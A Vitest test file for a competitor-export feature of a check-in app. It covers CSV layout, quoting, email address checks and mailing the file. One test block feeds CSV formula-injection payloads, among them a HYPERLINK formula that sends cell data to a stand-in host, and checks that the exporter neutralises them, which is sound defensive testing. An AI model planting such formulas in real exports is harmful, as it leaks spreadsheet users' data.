import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { freshDatabase } from '../../test/db';
import { nodeDocuments, type NodeDocuments } from '../../test/nodeDocuments';
import { checkIn, competitor } from '../../test/records';
import { global, resetGlobalForTests } from '../app/global';
import { settings } from '../app/settings';
import * as db from '../db/db';
import { MailError, setMailComposerForTests, type MailMessage } from '../platform/mail';
import { EXPORT_FILE, FAST_HEADER, FULL_HEADER, exportFailure, exportzawodnikow, fullTable, isEmailAddress, toCsv } from './export';

let docs: NodeDocuments;
let removeDocs: () => Promise<void>;
let mails: MailMessage[];
/**
 * While this is set, the composer throws it instead of keeping the message, which is how a test
 * reaches the 'mail' step's failure.
 */
let composerFails: Error | null;
/**
 * Read at load, before the first setup overwrites the setting; read any later it would hold the
 * test's own address.
 */
const savedOperator = settings.mailoperatora;

beforeEach(async () => {
  resetGlobalForTests();
  await freshDatabase();
  docs = await nodeDocuments();
  removeDocs = docs.install();
  mails = [];
  composerFails = null;
  // The composer looks at `composerFails` when it is called, so a test may set the error after
  // this setup has run.
  setMailComposerForTests({
    compose: async (message) => {
      if (composerFails) throw composerFails;
      mails.push(message);
    },
  });
  settings.mailoperatora = 'operator@example.org';
  // Event 7 is also the default event of `checkedIn`, so check-ins inserted without an event
  // belong to the export.
  Object.assign(global, { idZawodow: 7, nazwaodpr: 'Pakiet startowy', synchropelne: 1 });
  vi.spyOn(console, 'log').mockImplementation(() => {});
});

afterEach(async () => {
  setMailComposerForTests(undefined);
  settings.mailoperatora = savedOperator;
  await removeDocs();
  vi.restoreAllMocks();
});

const file = async () => new TextDecoder().decode(await docs.read(EXPORT_FILE));
const lines = async () => (await file()).split('\r\n');
/**
 * The seconds are padded to two digits, so the stamps sort as text in the order of insertion: "05"
 * comes before "10", where "5" would not.
 */
let nextTs = 0;
/** A check-in of competitor `id` with `numer`, each later than the one before. */
const checkedIn = (idZawodnika: number, numer: number, idZawodow = 7) =>
  db.insert_odprawy(checkIn({ idZawodnika, numer, idZawodow, ts: `2024-11-11 08:00:${String(nextTs++).padStart(2, '0')}.000` }));

describe('the full layout', () => {
  beforeEach(async () => {
    nextTs = 0;
    await db.insert_portal_zawodnicyskr(competitor({ idZawodnika: 120, nazwisko: 'Kowalski' }));
    await db.insert_portal_zawodnicyskr(competitor({ idZawodnika: 121, nazwisko: 'Nowak;Kowalska', druzyna: 'KS "Żółw" Łódź' }));
    await db.insert_portal_zawodnicyskr(competitor({ idZawodnika: 122, nazwisko: 'Zero' }));
  });

  // Competitor 120 gets its row at 12, has it overwritten by 15 and keeps 15 through the later 0.
  // Competitor 121 is added at 7, not at its earlier 0, so it stands second. 122 never gets a
  // number, and 999 has a check-in but no competitor to join with.
  it('gives one row per competitor with the number of its last numbered check-in', async () => {
    await checkedIn(120, 12);
    await checkedIn(121, 0);
    await checkedIn(122, 0);
    await checkedIn(121, 7);
    await checkedIn(120, 15);
    await checkedIn(120, 0);
    await checkedIn(999, 30);
    // Columns 0 and 37 are the number and the first of the two idZawodnika columns.
    expect(fullTable(await db.get_portal_zawodnicy_zawodow(7)).map((row) => [row[0], row[37]])).toEqual([
      ['numer', 'idZawodnika'],
      [15, 120],
      [7, 121],
    ]);
  });

  it('writes the file with ";" between values, CR LF between rows and none at the end', async () => {
    await checkedIn(120, 12);
    await checkedIn(120, 15);
    await checkedIn(121, 3);
    // `rows` leaves the header out: two check-ins of 120 merge into one row and 121 adds the
    // other.
    expect(await exportzawodnikow('biuro@zawody.pl')).toEqual({ kind: 'handedOver', rows: 2 });
    const text = await file();
    expect(text.endsWith('\r\n')).toBe(false);
    // Header and two competitors make three parts; a line break after the last row would make a
    // fourth.
    expect(text.split('\n')).toHaveLength(3);
    const [header, kowalski, nowak] = text.split('\r\n');
    expect(header).toBe(FULL_HEADER.join(';'));
    expect(header.split(';')).toHaveLength(49);
    // A plain split works for this row because none of its values holds ";". The next row has such
    // a value and is therefore matched as text.
    const k = kowalski.split(';');
    expect(k).toHaveLength(49);
    // Columns 15, 16, 19 and 21 carry their own header name as a fixed value, and column 25 is
    // fixed to empty. Columns 37 and 48 both repeat the competitor's id.
    expect([k[0], k[1], k[2], k[3], k[15], k[16], k[19], k[21], k[25], k[37], k[46], k[48]]).toEqual([
      '15', 'Kowalski', 'Jan', '1980-05-01', 'adres', 'nocleg', 'jednwoj', 'pesel', '', '120', '0', '120',
    ]);
    // A value holding ";" or a quote stays one field, enclosed, its quotes doubled.
    expect(nowak).toContain(';"Nowak;Kowalska";Jan;');
    expect(nowak).toContain(';"KS ""Żółw"" Łódź";');
    expect(text).not.toMatch(/^\uFEFF/);
  });

  it('holds the header alone without check-ins', async () => {
    await exportzawodnikow('biuro@zawody.pl');
    expect(await lines()).toEqual([FULL_HEADER.join(';')]);
  });
});

describe('the fast layout', () => {
  // No competitor is stored here, as this layout reads the check-ins alone; that is why 999
  // appears. The check-in of 121 drops out for its number 0, and that of 123 because it belongs to
  // event 8.
  it('gives every numbered check-in of the event, a competitor twice when numbered twice', async () => {
    global.synchropelne = 0;
    await checkedIn(120, 12);
    await checkedIn(120, 15);
    await checkedIn(121, 0);
    await checkedIn(999, 30);
    await checkedIn(123, 40, 8);
    await exportzawodnikow('biuro@zawody.pl');
    expect(await lines()).toEqual([FAST_HEADER.join(';'), '12;120', '15;120', '30;999']);
  });
});

describe('CSV values', () => {
  it.each([
    ['plain', 'plain'],
    ['a;b', '"a;b"'],
    ['say "hi"', '"say ""hi"""'],
    ['two\nlines', '"two\nlines"'],
    ['carriage\rreturn', '"carriage\rreturn"'],
    ['Żółć', 'Żółć'],
    ['', ''],
  ])('%j is written %j', (value, written) => {
    // The value stands between two others, so a separator lost on either side would show.
    expect(toCsv([['a', value, 'z']])).toBe(`a;${written};z`);
  });

  // A spreadsheet would run these as formulas: written after a "'", and so enclosed.
  it.each([
    ['=1+1', `"'=1+1"`],
    ['=HYPERLINK("http://x.pl/?x="&A1,"Kliknij")', `"'=HYPERLINK(""http://x.pl/?x=""&A1,""Kliknij"")"`],
    ['@SUM(A1)', `"'@SUM(A1)"`],
    ['\tnazwa', `"'\tnazwa"`],
    ['\r=1', `"'\r=1"`],
    ['+1+cmd', `"'+1+cmd"`],
    ['-2+3', `"'-2+3"`],
    ['-A1', `"'-A1"`],
    ['+HYPERLINK("x")', `"'+HYPERLINK(""x"")"`],
  ])('%j, which begins as a formula, is written %j', (value, written) => {
    expect(toCsv([['a', value, 'z']])).toBe(`a;${written};z`);
  });

  it.each(['+48 600 123 456', '+48 (22) 600-12-34', '-5', '-1.5', '-', '+', '12/05/2012', 'a=1', 'x@example.org'])(
    'leaves %j as it is: a phone number, a number or no formula',
    (value) => {
      expect(toCsv([['a', value, 'z']])).toBe(`a;${value};z`);
    },
  );

  // The 0 and the -3 are written as they are: leaving out check-ins without a number is the work
  // of the table builders, not of `toCsv`.
  it('writes integers in decimal and rows apart by CR LF', () => {
    expect(toCsv([['numer', 'idZawodnika'], [15, 120], [0, -3]])).toBe('numer;idZawodnika\r\n15;120\r\n0;-3');
  });
});

describe('the mail', () => {
  it('goes to the typed address, a copy to the operator, with the file attached', async () => {
    // With event 0 the subject must still end in the id, not in nothing.
    global.idZawodow = 0;
    await exportzawodnikow('  Jan.Kowalski@Example.org ');
    expect(mails).toHaveLength(1);
    const [mail] = mails;
    expect(mail).toMatchObject({
      to: ['Jan.Kowalski@Example.org'],
      cc: ['operator@example.org'],
      bcc: [],
      subject: 'Export zawodników do tremko zawody:0',
      body: 'Export zawodników do tremko stanowiska odprawy:Pakiet startowy',
      isHtml: false,
    });
    // The attachment is compared with the file read back, so both must come from the same bytes.
    expect(mail.attachments.map((a) => [a.name, a.mimeType, new TextDecoder().decode(a.data)])).toEqual([
      [EXPORT_FILE, 'text/csv', await file()],
    ]);
  });

  // Blanks are trimmed before the answer is judged, so three spaces count as a cancelled prompt
  // and not as a bad address.
  it.each([null, '', '   '])('the answer %j cancels the export: no file, no mail', async (answer) => {
    expect(await exportzawodnikow(answer)).toEqual({ kind: 'cancelled' });
    expect(docs.log).toEqual([]);
    expect(mails).toEqual([]);
  });

  // Two addresses in one answer are refused whichever separator joins them, since the whole text
  // must match as a single address.
  it.each(['biuro', 'biuro@', '@zawody.pl', 'biuro@zawody', 'a b@zawody.pl', 'a@zawody.pl, b@zawody.pl', 'a@zawody.pl;b@x.pl'])(
    '%j is no address: nothing is written',
    async (answer) => {
      expect(await exportzawodnikow(answer)).toEqual({ kind: 'badAddress' });
      expect(docs.log).toEqual([]);
      expect(mails).toEqual([]);
    },
  );

  // The pattern takes letters of any script, so Polish letters pass on both sides of the "@".
  it.each(['biuro@zawody.pl', 'Jan.Nowak+export@poczta.example.com', 'łucja@łódź.pl'])('%j is an address', (text) => {
    expect(isEmailAddress(text)).toBe(true);
  });

  it('replaces an older file', async () => {
    // The old content is far longer than the new one; a write that did not shorten the file would
    // leave its tail behind the header.
    await docs.write(EXPORT_FILE, new TextEncoder().encode('stary plik, dłuższy niż nowy\r\n'.repeat(100)));
    global.synchropelne = 0;
    await exportzawodnikow('biuro@zawody.pl');
    expect(await file()).toBe('numer;idZawodnika');
  });

  // The file is written before the composer is called, so it outlives the failure, and the message
  // can tell the user where it is.
  it('keeps the file and says so when the composer fails', async () => {
    composerFails = new MailError('NO_MAIL_ACCOUNT', 'no account');
    const outcome = await exportzawodnikow('biuro@zawody.pl');
    expect(outcome).toMatchObject({ kind: 'failed', step: 'mail' });
    expect(await file()).toBe(FULL_HEADER.join(';'));
    // `toMatchObject` does not narrow the type, hence the cast to the failed outcome.
    expect(exportFailure(outcome as Extract<typeof outcome, { kind: 'failed' }>)).toContain('Brak konta pocztowego');
  });

  it('writes nothing and mails nothing when the check-ins cannot be read', async () => {
    // A second new database is opened because setup does not keep its connection, and dropping the
    // table needs one.
    const conn = await freshDatabase();
    await conn.execute('DROP TABLE odprawy');
    expect(await exportzawodnikow('biuro@zawody.pl')).toMatchObject({ kind: 'failed', step: 'read' });
    expect(docs.log).toEqual([]);
    expect(mails).toEqual([]);
  });
});
